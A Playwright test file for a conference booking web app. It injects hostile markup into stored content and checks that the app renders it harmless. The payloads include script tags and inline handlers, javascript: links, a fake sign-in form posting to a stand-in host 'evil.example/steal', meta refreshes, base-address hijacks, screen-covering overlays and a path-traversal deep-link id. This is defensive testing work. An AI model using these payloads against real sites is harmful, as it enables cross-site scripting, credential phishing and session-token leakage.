import type { Locator, Page } from "@playwright/test";
import type { Db } from "../server/database";
import { bookingTiles, openNative, openSignIn, signIn, VISITOR } from "./app";
import { calls, expect, test } from "./fixtures";

// The page's policy reports inline handlers and a base address already when the sanitiser parses
// them, though neither ever reaches the page.
// The about page comes from the test here, not from the offline copy of the app's service worker.
test.use({
  serviceWorkers: "block",
  expectedCspReports: [
    [
      { directive: "script-src-attr", consoleText: /^Executing inline event handler/ },
      { directive: "base-uri", consoleText: /^Setting the document's base URI/ },
    ],
    { scope: "test" },
  ],
});

/**
 * The booking whose rows the tests replace. The deep links further down name the same id in their
 * booking parameter.
 */
const SUMMIT = "881.1";
/** Where hostile content wants to send the visitor and their data. */
const EVIL = "evil.example";

/**
 * Replaces one text stored in the reference server's database, as the firm's content editor would,
 * and gives back what puts the old one back.
 */
function replaceStored(db: Db, table: string, column: string, where: Record<string, string | number>, text: string): () => void {
  const condition = Object.keys(where).map((name) => `${name} = @${name}`).join(" AND ");
  // The old text has to be read before the write below. The condition must pin down exactly one
  // row: this reads a single row, but the update changes every match, so undoing would give them
  // all the same text.
  const old = db.prepare(`SELECT ${column} AS value FROM ${table} WHERE ${condition}`).get(where) as { value: string };
  // The markup is bound as a value, so quotes in it cannot end the statement. It is spread in
  // last, so a condition on a column called value would be overwritten.
  const write = (value: string) => db.prepare(`UPDATE ${table} SET ${column} = @value WHERE ${condition}`).run({ ...where, value });
  write(text);
  return () => write(old.value);
}

/**
 * The attribute must match as a whole, so "10.1" does not also find the tiles "10.10" and "10.11".
 * The quotes are needed because the ids contain dots.
 */
const tile = (page: Page, bubbleId: string) => page.locator(`.bubble-link[data-bubble-id="${bubbleId}"]`);

/**
 * Signs in from a fresh page and ends once a known tile shows, so a caller can tap a tile straight
 * away.
 */
async function openSummit(page: Page): Promise<void> {
  await openSignIn(page);
  await signIn(page, VISITOR);
  await bookingTiles(page).filter({ hasText: "Talvane Summit 2027" }).click();
  await expect(tile(page, "10.1")).toBeVisible();
}

/**
 * A place where the app shows server rich content. `plant` puts markup there and gives back what
 * undoes it; `start` brings a fresh page to where `open` begins, `open` shows the content and
 * gives its locator, `leave` goes back to where `open` began. A new screen's sink is one row.
 */
interface Sink {
  /**
   * Becomes part of the test's title, so it must differ from row to row.
   */
  name: string;
  /**
   * Takes both the page and the database because one row plants its markup by answering a request
   * instead of changing a table. It runs before open, so the content is in place when the app asks
   * for it.
   */
  plant(page: Page, db: Db, markup: string): Promise<() => void>;
  /**
   * Runs once per test, not once per payload: later payloads rely on leave to bring the page back
   * here.
   */
  start(page: Page): Promise<void>;
  /**
   * The probe is a text unique to the payload. Rows that can find their entry by a fixed title
   * ignore it.
   */
  open(page: Page, probe: string): Promise<Locator>;
  /**
   * Must wait until the starting screen really shows, or the next payload's open would tap on a
   * screen that is still changing.
   */
  leave(page: Page): Promise<void>;
}

const back = (page: Page) => page.locator("#backButton").click();

/** Back to the summit's tiles. */
async function backToSummit(page: Page): Promise<void> {
  // The click alone does not mean the tiles are back, so the wait below holds the next payload
  // until they are.
  await back(page);
  await expect(tile(page, "10.1")).toBeVisible();
}

/**
 * Builds the row for a tile that leads straight to a page of content. The kind is part of the
 * database condition, while opening and leaving are the same for both kinds.
 */
function pageSink(name: string, bubbleId: string, kind: "Information" | "Presentation"): Sink {
  return {
    name,
    plant: async (_page, db, markup) =>
      replaceStored(db, "pages", "content", { booking_id: SUMMIT, bubble_id: bubbleId, kind, linked_from: "" }, markup),
    start: openSummit,
    open: async (page) => {
      await tile(page, bubbleId).click();
      return page.locator(".information-block");
    },
    leave: backToSummit,
  };
}

/** A message of the summit's inbox, opened from its tab. */
function messageSink(name: string, kind: "sms" | "email" | "notifications", position: number, tab: string): Sink {
  // Opens the inbox and picks a tab. The entries are looked up in the active pane only, so a
  // message of another tab cannot match. The locator is resolved when it is used, after the tab
  // has changed.
  const inbox = async (page: Page) => {
    await tile(page, "10.7").click();
    await page.getByRole("tab", { name: tab }).click();
    return page.locator(".tab-pane.active .message-entry");
  };
  return {
    name,
    // The position picks the one message whose body is replaced. For an e-mail it has to be the
    // message with the subject that open looks for.
    plant: async (_page, db, markup) => replaceStored(db, "messages", "body", { booking_id: SUMMIT, bubble_id: "10.7", kind, position }, markup),
    start: openSummit,
    open: async (page, probe) => {
      const entries = await inbox(page);
      // An e-mail is found by its subject and opens as a screen of its own, so its content sits in
      // the same block as a page's.
      if (kind === "email") {
        await entries.filter({ hasText: "Your visit to the Talvane Summit" }).click();
        return page.locator(".information-block");
      }
      // The other kinds are found by the probe in the entry itself, which works because the
      // planted body replaces the text the list shows. They open in a dialog.
      await entries.filter({ hasText: probe }).click();
      return page.locator(".detail-dialog .modal-body");
    },
    // An e-mail needs two steps back, first to the inbox and then to the tiles. A dialog is closed
    // instead, and must be gone from the document before the back button is clicked.
    leave: async (page) => {
      if (kind === "email") {
        await back(page);
        await expect(page.locator(".message-panel")).toBeVisible();
      } else {
        await page.locator(".detail-dialog .btn-close").click();
        await expect(page.locator(".detail-dialog")).toHaveCount(0);
      }
      await backToSummit(page);
    },
  };
}

/**
 * Each row becomes one test that goes through all the payloads. The ids and positions must name
 * rows that exist in the reference data and are the ones open taps on.
 */
const SINKS: Sink[] = [
  pageSink("an information page", "10.5", "Information"),
  pageSink("a presentation page", "10.6", "Presentation"),
  {
    name: "a document",
    // Document 501 has to be the one listed as "Floor plan", since open finds it by that title and
    // the planted content does not change it.
    plant: async (_page, db, markup) => replaceStored(db, "documents", "content", { booking_id: SUMMIT, id: "501" }, markup),
    start: openSummit,
    open: async (page) => {
      await tile(page, "10.2").click();
      await page.locator(".list-item").filter({ hasText: "Floor plan" }).click();
      return page.locator(".information-block");
    },
    // The document lies two screens below the tiles, so this goes back to the list first and waits
    // for it before going back again.
    leave: async (page) => {
      await back(page);
      await expect(page.locator(".list-item").filter({ hasText: "Floor plan" })).toBeVisible();
      await backToSummit(page);
    },
  },
  {
    name: "a list item's description",
    // Position 0 is the first row of the list, which is why open can take the first item without
    // knowing its title.
    plant: async (_page, db, markup) =>
      replaceStored(db, "list_rows", "description", { booking_id: SUMMIT, bubble_id: "10.1", position: 0 }, markup),
    start: openSummit,
    open: async (page) => {
      await tile(page, "10.1").click();
      await page.locator(".list-item").first().click();
      return page.locator(".detail-dialog .modal-body");
    },
    leave: async (page) => {
      await page.locator(".detail-dialog .btn-secondary").click();
      await expect(page.locator(".detail-dialog")).toHaveCount(0);
      await backToSummit(page);
    },
  },
  {
    name: "the about page",
    // This content is not in the database, so the markup is served as the answer to the page's own
    // request for it.
    plant: async (page, _db, markup) => {
      // Kept in a constant because unroute removes a handler by identity: the undo has to pass the
      // same function that was registered.
      const handler = (route: import("@playwright/test").Route) => route.fulfill({ contentType: "text/html", body: markup });
      await page.route("**/html/about", handler);
      return () => void page.unroute("**/html/about", handler);
    },
    // The about page is reached from the header menu before signing in, so this row starts and
    // ends at the sign-in screen instead of the tiles.
    start: (page) => openSignIn(page),
    open: async (page) => {
      await page.locator(".header-menu-button").click();
      await page.locator("#aboutOption").click();
      return page.locator(".about-panel");
    },
    leave: async (page) => {
      await back(page);
      await expect(page.locator("#signInButton")).toBeVisible();
    },
  },
  {
    name: "an event description",
    // Track 0, position 0 has to be the event titled "Opening keynote", which open looks for by
    // that text.
    plant: async (_page, db, markup) =>
      replaceStored(db, "calendar_events", "description", { booking_id: SUMMIT, bubble_id: "10.3", track_position: 0, position: 0 }, markup),
    start: openSummit,
    // Goes through the calendar's list tab and picks the event there, not on the timeline.
    open: async (page) => {
      await tile(page, "10.3").click();
      await page.locator(".calendar-list-tab").click();
      await page.locator(".calendar-event", { hasText: "Opening keynote" }).click();
      return page.locator(".detail-dialog .calendar-event-detail");
    },
    leave: async (page) => {
      await page.locator(".detail-dialog .btn-secondary").click();
      await expect(page.locator(".detail-dialog")).toHaveCount(0);
      await backToSummit(page);
    },
  },
  messageSink("an SMS", "sms", 0, "SMS"),
  messageSink("an e-mail", "email", 4, "EMAIL"),
  messageSink("a notification of the inbox", "notifications", 6, "NOTIFICATIONS"),
];

/** Hostile markup of each kind the app must render harmless. */
const PAYLOADS: { name: string; markup: string }[] = [
  {
    name: "script and event handlers",
    markup: `<script>window.__injected = "script"</script><img src="images/16/facebook.png" alt="" onload="window.__injected = 'onload'"><p onclick="window.__injected = 'onclick'">Tap</p>`,
  },
  { name: "a script link", markup: `<a href="javascript:window.__injected='link'">Open</a>` },
  { name: "a link to another host without scheme", markup: `<a href="//${EVIL}/grab">Continue</a>` },
  { name: "relative links", markup: `<a href="sign-in">Sign in again</a> <a href="/api/vanteo/Bookings">Bookings</a>` },
  { name: "a query-only link", markup: `<a href="?bubbleId=10.1&doAction=list&subTitle=Exhibitors">Exhibitors</a>` },
  {
    name: "SVG links",
    markup: `<svg width="60" height="30"><a xlink:href="//${EVIL}/svg"><rect width="30" height="30"/></a><a href="other"><rect x="30" width="30" height="30"/></a></svg>`,
  },
  {
    name: "an image-map area",
    markup: `<img src="images/16/facebook.png" alt="Map" usemap="#m"><map name="m"><area shape="rect" coords="0,0,16,16" href="//${EVIL}/area" alt="Area"></map>`,
  },
  { name: "a link after a base address", markup: `<base href="https://${EVIL}/"><a href="grab">Read on</a>` },
  {
    name: "a full-screen sign-in form",
    markup: `<form action="https://${EVIL}/steal" method="post" style="position:fixed;inset:0;z-index:9999;background:#fff">
      <p>Session expired</p><input name="user" value="visitor@talvane.example"><input type="password" name="password" value="secret">
      <button type="submit">Sign in</button></form><button formaction="https://${EVIL}/steal">Send</button>`,
  },
  {
    name: "fixed and sticky overlays",
    markup: `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Overlay</div>
      <div style="position:sticky;top:0;z-index:99999">Sticky</div><div class="modal-backdrop"></div><div class="fixed-top">Top</div>`,
  },
  { name: "a page instruction", markup: `<meta http-equiv="refresh" content="0;url=https://${EVIL}/meta">` },
  { name: "a style sheet", markup: `<style>#header, #main { display: none !important }</style>` },
  { name: "an outside link that opens a new window", markup: `<a href="https://${EVIL}/tab" target="_blank">Read more</a>` },
  { name: "a link marked for the ripple", markup: `<a class="rippleEffect" href="https://${EVIL}/ripple">Tap here</a>` },
  { name: "a link marked as already rewritten", markup: `<a class="handled-link" href="https://${EVIL}/handled">Read on</a>` },
  {
    name: "the UI kit's data hooks",
    markup: `<a data-bs-toggle="collapse" data-bs-target="#header, #main">Menu</a><a data-bs-toggle="modal" data-bs-target="#main">Open</a>
      <a data-bs-toggle="dropdown">More</a><ul class="dropdown-menu"><li>Entry</li></ul>`,
  },
  {
    name: "an overlay by position and z-index",
    markup: `<div style="position:absolute;top:-100vh;left:-100vw;width:300vw;height:300vh;z-index:99999;background:red">Overlay</div>`,
  },
  { name: "an overlay through a custom property", markup: `<div style="--p:fixed;position:var(--p);inset:0;z-index:99999;background:red">Overlay</div>` },
  {
    name: "an overlay by negative margins",
    markup: `<div style="position:relative;z-index:99999;margin:-100vh -100vw;height:300vh;background:red">Overlay</div>`,
  },
  {
    name: "an overlay by a transform",
    markup: `<div style="position:relative;z-index:99999;height:200vh;transform:translateY(-60vh) scaleX(3);background:red">Overlay</div>`,
  },
];

/** What the test saw while a payload was shown. */
interface Watch {
  /**
   * Never cleared between payloads: one entry is enough to fail the step, and a failed step ends
   * the test.
   */
  offOrigin: string[];
  /**
   * Addresses the main frame went to, emptied at the start of each payload.
   */
  navigations: string[];
  /**
   * Windows opened by the payload's links. The loop takes them out, checks them and closes them.
   */
  popups: Page[];
}

async function watch(page: Page, origin: string): Promise<Watch> {
  const seen: Watch = { offOrigin: [], navigations: [], popups: [] };
  // Outside addresses answer from here: nothing leaves the machine, and the test sees what was asked.
  await page.context().route((url) => url.origin !== origin && url.protocol.startsWith("http"), (route) =>
    route.fulfill({ contentType: "text/html", body: "outside" }),
  );
  page.on("request", (request) => {
    const url = new URL(request.url());
    if (url.protocol.startsWith("http") && url.origin !== origin) seen.offOrigin.push(request.url());
    // A navigation counts from its request on, before it has taken the page.
    if (request.isNavigationRequest() && request.frame() === page.mainFrame()) seen.navigations.push(request.url());
  });
  page.on("framenavigated", (frame) => {
    if (frame === page.mainFrame()) seen.navigations.push(frame.url());
  });
  page.on("popup", (popup) => seen.popups.push(popup));
  return seen;
}

/**
 * A fixed point of the page's request log: the page asks for a file of its own now and the test waits
 * for that request. A navigation, submission or request that earlier taps began was asked for before it.
 */
async function requestLogMark(page: Page): Promise<void> {
  const mark = `/l10n/locales.ini?request-log-mark=${Date.now()}`;
  const marked = page.waitForRequest((request) => request.url().endsWith(mark));
  await page.evaluate((address) => void fetch(address).catch(() => undefined), mark);
  await marked;
}

/** Activates every link, area, button and field of the content, as a visitor tapping around would. */
async function activateEverything(content: Locator): Promise<void> {
  // Fields and elements with an onclick attribute are included, so a handler or form part that
  // survived sanitising is set off too. The count is read again on each turn because a click may
  // change the content.
  const targets = content.locator("a, area, button, input, [onclick], svg a");
  for (let index = 0; index < (await targets.count()); index++) {
    // Sends the event straight to the element, without waiting for it to be visible or uncovered,
    // so image-map areas and hidden links are activated as well. The event bubbles, so click
    // handlers further up see it too.
    await targets.nth(index).dispatchEvent("click");
  }
}

/** How many elements of the content sit fixed or sticky over the screen, whether the app's own screen still shows, and what of a form is left. */
function screenCover(content: Locator): Promise<{ fixed: number; appShown: boolean; formParts: number }> {
  return content.evaluate((element) => {
    // Reads the computed position, so a value set by a class or through a custom property counts
    // like an inline one. The content element itself is included. Absolute and relative overlays
    // are not counted here: coveredByContent finds those.
    const fixed = [element, ...element.querySelectorAll("*")].filter((node) => ["fixed", "sticky"].includes(getComputedStyle(node).position));
    // A missing element counts as height 0, so a frame that was removed and one that was hidden
    // both read as not shown.
    const shown = (selector: string) => (document.querySelector(selector)?.getBoundingClientRect().height ?? 0) > 0;
    return {
      fixed: fixed.length,
      appShown: shown("#header .app-header") && shown("#main"),
      formParts: element.querySelectorAll("form, input, button, base, meta, style").length,
    };
  });
}

/**
 * What the content covers that the visitor must still reach: the controls of what is shown (the open
 * dialog's, else the header's), and the screen just outside the content's box. Empty when nothing.
 * The app's own layers (its spinner) are not the content's doing.
 */
function coveredByContent(content: Locator): Promise<string[]> {
  // Works by hit testing: it asks the browser which element lies on top at chosen points and
  // reports those that belong to the content, whatever styling brought them there.
  return content.evaluate((element) => {
    const covered: string[] = [];
    // Coordinates are relative to the viewport, and a point outside it gives null, which counts as
    // not covered. Callers therefore keep their points on the screen.
    const hitsContent = (x: number, y: number) => {
      const hit = document.elementFromPoint(x, y);
      return hit !== null && element.contains(hit);
    };
    // With several dialogs open, the last in the document is taken. With none, the header's
    // controls are checked instead.
    const dialog = [...document.querySelectorAll(".modal.show:not(.please-wait)")].pop();
    const controls = dialog ? dialog.querySelectorAll<HTMLElement>(".modal-header .btn-close, .modal-footer .btn") : document.querySelectorAll<HTMLElement>("#backButton, .header-menu-button");
    for (const control of controls) {
      // A control scrolled out of view could not be hit tested. Its box is measured after the
      // scroll, since scrolling moves it.
      control.scrollIntoView({ block: "center" });
      const box = control.getBoundingClientRect();
      if (hitsContent(box.left + box.width / 2, box.top + box.height / 2)) covered.push(`the control ${control.id || control.className}`);
    }
    // Measured only now, because the loop above may have scrolled the page.
    const box = element.getBoundingClientRect();
    // The side probes sit 10 px below the content's top edge, but never higher than 90 px on the
    // screen: a top of 120 gives 130, while a top of -200 gives 90.
    const y = Math.max(box.top, 80) + 10;
    if (y < Math.min(box.bottom, innerHeight)) {
      // A hit 8 px outside the box means a descendant is painted beyond it, as negative margins or
      // a transform would do. When there is less than 8 px of screen on that side, the probe is
      // skipped.
      if (box.left >= 8 && hitsContent(box.left - 8, y)) covered.push("the screen left of the content");
      if (box.right + 8 <= innerWidth && hitsContent(box.right + 8, y)) covered.push("the screen right of the content");
    }
    // The same probe below the box, 10 px in from its left edge, and only when that point is still
    // on the screen.
    if (box.bottom + 8 <= innerHeight && hitsContent(box.left + 10, box.bottom + 8)) covered.push("the screen below the content");
    return covered;
  });
}

/** The classes of the app's frame, which only the app changes. */
function frameClasses(page: Page): Promise<string[]> {
  // A missing element reads as "none", so taking one out of the document shows up as a difference
  // as well.
  return page.evaluate(() => ["header", "main"].map((id) => document.getElementById(id)?.className ?? "none"));
}

for (const sink of SINKS) {
  test(`rich content in ${sink.name} runs nothing, navigates nothing, sends nothing away and covers nothing`, async ({ testServer, page }) => {
    test.setTimeout(180_000);
    await sink.start(page);
    const seen = await watch(page, new URL(testServer.url).origin);
    for (const [index, payload] of PAYLOADS.entries()) {
      await test.step(payload.name, async () => {
        const probe = `Probe ${index}`;
        const undo = await sink.plant(page, testServer.db, `<p>${probe}</p>${payload.markup}`);
        try {
          const address = page.url();
          seen.navigations.length = 0;
          const content = await sink.open(page, probe);
          await expect(content).toContainText(probe);
          await expect(page.locator(".please-wait")).toBeHidden();
          const frame = await frameClasses(page);
          await activateEverything(content);
          await requestLogMark(page);
          expect(await page.evaluate(() => (window as unknown as { __injected?: string }).__injected)).toBeUndefined();
          expect(page.url()).toBe(address);
          expect(seen.navigations).toEqual([]);
          expect(seen.offOrigin).toEqual([]);
          expect(await screenCover(content)).toEqual({ fixed: 0, appShown: true, formParts: 0 });
          expect(await frameClasses(page)).toEqual(frame);
          expect(await coveredByContent(content)).toEqual([]);
          for (const popup of seen.popups.splice(0)) {
            expect(await popup.evaluate(() => window.opener)).toBeNull();
            await popup.close();
          }
          await sink.leave(page);
        } finally {
          undo();
        }
      });
    }
  });
}

test("links in a page stay links that the keyboard opens", async ({ page, context }) => {
  await openSummit(page);
  await tile(page, "10.5").click();
  const block = page.locator(".information-block");
  await expect(block).toContainText("Practical information");
  // Registered on the context and not on the page, because the link opens a new page that a page
  // route would not reach.
  await context.route("http://www.talvane.example/**", (route) => route.fulfill({ body: "venue" }));
  const venue = block.getByRole("link", { name: "www.talvane.example/venue" });
  // An anchor that lost its href cannot take the focus, and Enter would then open nothing. The
  // waiter below is set before the key press so that the window cannot open unnoticed.
  await venue.focus();
  const popup = page.waitForEvent("popup");
  await page.keyboard.press("Enter");
  const opened = await popup;
  expect(opened.url()).toBe("http://www.talvane.example/venue");
  expect(await opened.evaluate(() => window.opener)).toBeNull();
  await opened.close();
  // The second link leads to a screen of the app, so it has to open the list in this same page and
  // not in a new window.
  await block.getByRole("link", { name: "open the exhibitors" }).focus();
  await page.keyboard.press("Enter");
  await expect(page.locator(".list-item")).toHaveCount(800);
  await expect(page.locator(".header-title")).toHaveText("Exhibitors");
});

test("a link tile opens only web addresses, in a window without a handle on the app", async ({ testServer, page, context }) => {
  // The address contains "http" at its end, so a check that only looks for that text would accept
  // it. In script the // starts a comment, so the code before it would still run.
  const undo = replaceStored(testServer.db, "tiles", "params", { booking_id: SUMMIT, bubble_id: "10.11" }, JSON.stringify({ Url: "javascript:window.__injected='tile'//http" }));
  try {
    await openSummit(page);
    await context.route("https://www.talvane.example/**", (route) => route.fulfill({ body: "summit" }));
    // The tile with a proper web address goes first and shows that a tap does open a window, which
    // gives the empty list further down its meaning.
    const popup = page.waitForEvent("popup");
    await tile(page, "10.10").click();
    expect(await (await popup).evaluate(() => window.opener)).toBeNull();
    // Listening starts after the first window has opened, so the list can hold only what the
    // second tile opens.
    const popups: Page[] = [];
    page.on("popup", (opened) => popups.push(opened));
    await tile(page, "10.11").click();
    // Waiting for the message first makes sure the tap has been handled before the absence of a
    // window is checked.
    await expect(page.locator(".message-dialog .modal-body")).toHaveText("Problems with the link");
    expect(popups).toEqual([]);
    expect(await page.evaluate(() => (window as unknown as { __injected?: string }).__injected)).toBeUndefined();
  } finally {
    undo();
  }
});

/** Whether a tap at the middle of the element reaches it, or something covers it. */
function reachable(element: Locator): Promise<boolean> {
  // Hits on the element's own children count as reaching it. It does not scroll, so an element
  // whose middle is off the screen counts as not reachable.
  return element.evaluate((node) => {
    const box = node.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    return hit !== null && node.contains(hit);
  });
}

/** Each place where the app draws an icon the server names: where the name is stored, and how to show it. */
const ICON_PLACES: { name: string; table: string; column: string; where: Record<string, string | number>; open(page: Page): Promise<Locator> }[] = [
  {
    name: "a tile",
    table: "tiles",
    column: "icon_img",
    where: { booking_id: SUMMIT, bubble_id: "10.1" },
    open: async (page) => tile(page, "10.1"),
  },
  {
    name: "a tab of a tab view",
    table: "tabs",
    column: "icon_img",
    where: { booking_id: SUMMIT, tab_view_id: "10.8", bubble_id: "10.8.3" },
    // The replaced icon belongs to a tab inside the tab view, so the tile has to be opened before
    // there is anything to look at.
    open: async (page) => {
      await tile(page, "10.8").click();
      return page.getByRole("tab", { name: "Information" });
    },
  },
  {
    name: "a calendar's tab",
    table: "calendar_styles",
    column: "icon",
    where: { booking_id: SUMMIT, bubble_id: "10.3", position: 0 },
    open: async (page) => {
      await tile(page, "10.3").click();
      return page.locator(".calendar-list-tab");
    },
  },
];

for (const place of ICON_PLACES) {
  test(`an icon name of ${place.name} that names no glyph draws no icon and covers nothing`, async ({ testServer, page }) => {
    // The stored name is two class names of the UI kit. Copied into a class attribute, they would
    // turn the icon into a backdrop over the whole screen.
    const undo = replaceStored(testServer.db, place.table, place.column, place.where, "modal-backdrop show");
    try {
      await openSummit(page);
      const drawn = await place.open(page);
      // The counts of 0 below would also pass on a screen that has not been drawn yet, so the
      // element must be visible first.
      await expect(drawn).toBeVisible();
      await expect(drawn.locator("i.bi")).toHaveCount(0);
      await expect(page.locator(".modal-backdrop")).toHaveCount(0);
      expect(await reachable(drawn)).toBe(true);
      expect(await reachable(page.locator("#backButton"))).toBe(true);
    } finally {
      undo();
    }
  });
}

test.describe("in the container", () => {
  // The build's web-app origin cannot be reached: the browser logs the failed load.
  test.use({ expectedErrors: [/Failed to load resource/] });

  test("content links with the app's marks or the kit's hooks open in the in-app browser and leave the app in place", async ({ testServer, page }) => {
    const undo = replaceStored(
      testServer.db,
      "pages",
      "content",
      { booking_id: SUMMIT, bubble_id: "10.5", kind: "Information", linked_from: "" },
      `<p>Probe</p><a class="rippleEffect" href="https://${EVIL}/ripple">Tap here</a> <a class="handled-link" href="https://${EVIL}/handled">Read on</a>
        <a data-bs-toggle="collapse" data-bs-target="#header, #main">Menu</a> <a data-bs-toggle="modal" data-bs-target="#main">Open</a>`,
    );
    try {
      await page.context().route((url) => url.hostname === EVIL, (route) => route.fulfill({ contentType: "text/html", body: "outside" }));
      await openNative(page, testServer.builds.native);
      await signIn(page, VISITOR);
      await bookingTiles(page).filter({ hasText: "Talvane Summit 2027" }).click();
      await tile(page, "10.5").click();
      const block = page.locator(".information-block");
      await expect(block).toContainText("Probe");
      const address = page.url();
      const frame = await frameClasses(page);
      const navigations: string[] = [];
      page.on("request", (request) => {
        if (request.isNavigationRequest() && request.frame() === page.mainFrame()) navigations.push(request.url());
      });
      for (const link of await block.locator("a").all()) await link.click();
      const opened = async () =>
        (await calls(page)).filter((call) => call.name === "inAppBrowser.open").map((call) => (call.detail as { url: string }).url);
      // The in-app browser's windows are the app's answer to the taps: by then a navigation they began has asked for its page.
      await expect.poll(opened).toEqual([`https://${EVIL}/ripple`, `https://${EVIL}/handled`]);
      expect(navigations).toEqual([]);
      expect(page.url()).toBe(address);
      expect(await frameClasses(page)).toEqual(frame);
      expect(await reachable(page.locator("#backButton"))).toBe(true);
    } finally {
      undo();
    }
  });
});

test("a deep link with a / in a value opens its tile and leaves an address that reloads the app", async ({ testServer, page }) => {
  // The subTitle value decodes to "Food / Drink", with the slash left unencoded in the query.
  await openSignIn(page, "?bubbleId=10.1&doAction=list&subTitle=Food%20/%20Drink&booking=881.1");
  // The query is gone before the visitor signs in, so the app has to remember the deep link itself
  // until the tiles can be opened.
  expect(page.url()).toBe(`${testServer.url}/`);
  await signIn(page, VISITOR);
  await expect(page.locator(".header-title")).toHaveText("Food / Drink");
  await expect(page.locator(".list-item").first()).toBeVisible();
  await page.reload();
  await expect(page.locator("#header .app-header")).toBeVisible({ timeout: 15_000 });
  expect(page.url()).toBe(`${testServer.url}/`);
});

test.describe("start-up", () => {
  // The text sits in the query only, while the page itself is still served over http. There is no
  // further expectation: the test passes when the sign-in screen opens.
  test("an address that mentions file:/// is still the web app", async ({ page }) => {
    await openSignIn(page, "?ref=file:///x");
  });

  // The first two parse as JSON but have the wrong shape, so catching a parse error alone would
  // not be enough. The third does not parse at all.
  for (const [name, stored] of [
    ["a list", "[1]"],
    ["a booking without its title", JSON.stringify({ bubbleId: "881.1" })],
    ["a text that is no JSON", "{not json"],
  ]) {
    test(`a last visited record that is ${name} is dropped, and the bookings show`, async ({ page, consoleLines }) => {
      await openSignIn(page);
      await signIn(page, VISITOR);
      await expect(bookingTiles(page)).toHaveCount(3);
      // Written after the sign-in and read at the reload. No second sign-in follows, so the
      // bookings must appear from the session that was kept.
      await page.evaluate((value) => localStorage.setItem("lastProjectVisited", value), stored);
      await page.reload();
      await expect(bookingTiles(page)).toHaveCount(3, { timeout: 15_000 });
      expect(consoleLines).toContain("Dropped an unusable stored value: lastProjectVisited");
    });
  }
});

test("signing out ends the session on the server too", async ({ page, request }) => {
  await openSignIn(page);
  // Set up before signing in, so the answer cannot arrive unheard. Comparing the path alone
  // ignores any query.
  const signedIn = page.waitForResponse((response) => new URL(response.url()).pathname === "/api/vanteo/signin");
  await signIn(page, VISITOR);
  const session = (await (await signedIn).json()) as { token: string; refreshToken: string; clientId: string; clientSecret: string };
  await expect(bookingTiles(page)).toHaveCount(3);
  // Sent by the test itself with the token it read, so the same request can be repeated after the
  // app has signed out.
  const bookings = () =>
    request.get(`/api/vanteo/Bookings?user=${encodeURIComponent(VISITOR)}&customer=demo.2026.1.1`, {
      headers: { Authorization: `Bearer ${session.token}` },
    });
  // Shows that the request and its token are good before signing out, so the later 401 can only
  // come from the session having ended.
  expect((await bookings()).status()).toBe(200);
  await page.locator(".header-menu-button").click();
  await page.locator("#signOutOption").click();
  await page.locator("#signOutButton").click();
  await expect(page.locator("#signInButton")).toBeVisible();
  await expect(page.locator("#email")).toHaveValue(VISITOR);
  expect((await bookings()).status()).toBe(401);
  // The refresh token has to be refused as well, or it could still be exchanged for a new access
  // token.
  const refreshed = await request.post("/api/RefreshToken", {
    form: { refreshToken: session.refreshToken, clientId: session.clientId, clientSecret: session.clientSecret },
  });
  expect(refreshed.status()).toBe(401);
});

test.describe("refused requests", () => {
  // The browser logs each refused request.
  test.use({ expectedErrors: [/Failed to load resource: the server responded with a status of (400|429)/] });

  test("a deep link's id stays inside its request path", async ({ testServer, page }) => {
    const asked: { path: string; authorised: boolean }[] = [];
    page.on("request", (request) => {
      const url = new URL(request.url());
      // Keeps the app's own requests and leaves out its static assets, and each entry notes
      // whether the visitor's token went along.
      if (url.origin === new URL(testServer.url).origin && !url.pathname.startsWith("/assets/")) {
        asked.push({ path: url.pathname, authorised: request.headers().authorization !== undefined });
      }
    });
    // Put into the path unencoded, the id would climb out of it:
    // /api/vanteo/Documents/../../../html/about resolves to /html/about, and the token would go
    // there.
    await openSignIn(page, "?bubbleId=10.2&doAction=informationPage&subTitle=Plan&isDocumentType=true&id=../../../html/about&booking=881.1");
    await signIn(page, VISITOR);
    await expect(page.locator(".no-info-available")).toBeVisible();
    await expect(page.locator(".message-dialog")).toBeVisible();
    // An encoded slash does not separate path segments, so the whole id stays one segment below
    // Documents.
    expect(asked).toContainEqual({ path: "/api/vanteo/Documents/..%2F..%2F..%2Fhtml%2Fabout", authorised: true });
    expect(asked.filter((request) => request.authorised && !request.path.startsWith("/api/"))).toEqual([]);
  });

  test("too many failed sign-ins are answered with a message the visitor can read", async ({ page }) => {
    await openSignIn(page);
    // New for each run and different from the visitor's address, so these failures do not fall on
    // the account the other tests use.
    const address = `limited.${Date.now()}@talvane.example`;
    // The first five attempts each get the ordinary refusal. Waiting for every answer keeps them
    // one after another, so the one after the loop is surely the sixth.
    for (let attempt = 0; attempt < 5; attempt++) {
      const answered = page.waitForResponse((response) => new URL(response.url()).pathname === "/api/vanteo/signin");
      await signIn(page, address, { password: "guess" });
      expect((await answered).status()).toBe(400);
    }
    await signIn(page, address, { password: "guess" });
    await expect(page.locator("#passwordError")).toHaveText("Too many sign-in attempts. Please wait a few minutes and try again.");
    // The message belongs at the password field. By the time its text shows, the answer has been
    // handled, so a dialog would have been opened too.
    await expect(page.locator(".message-dialog")).toHaveCount(0);
  });
});
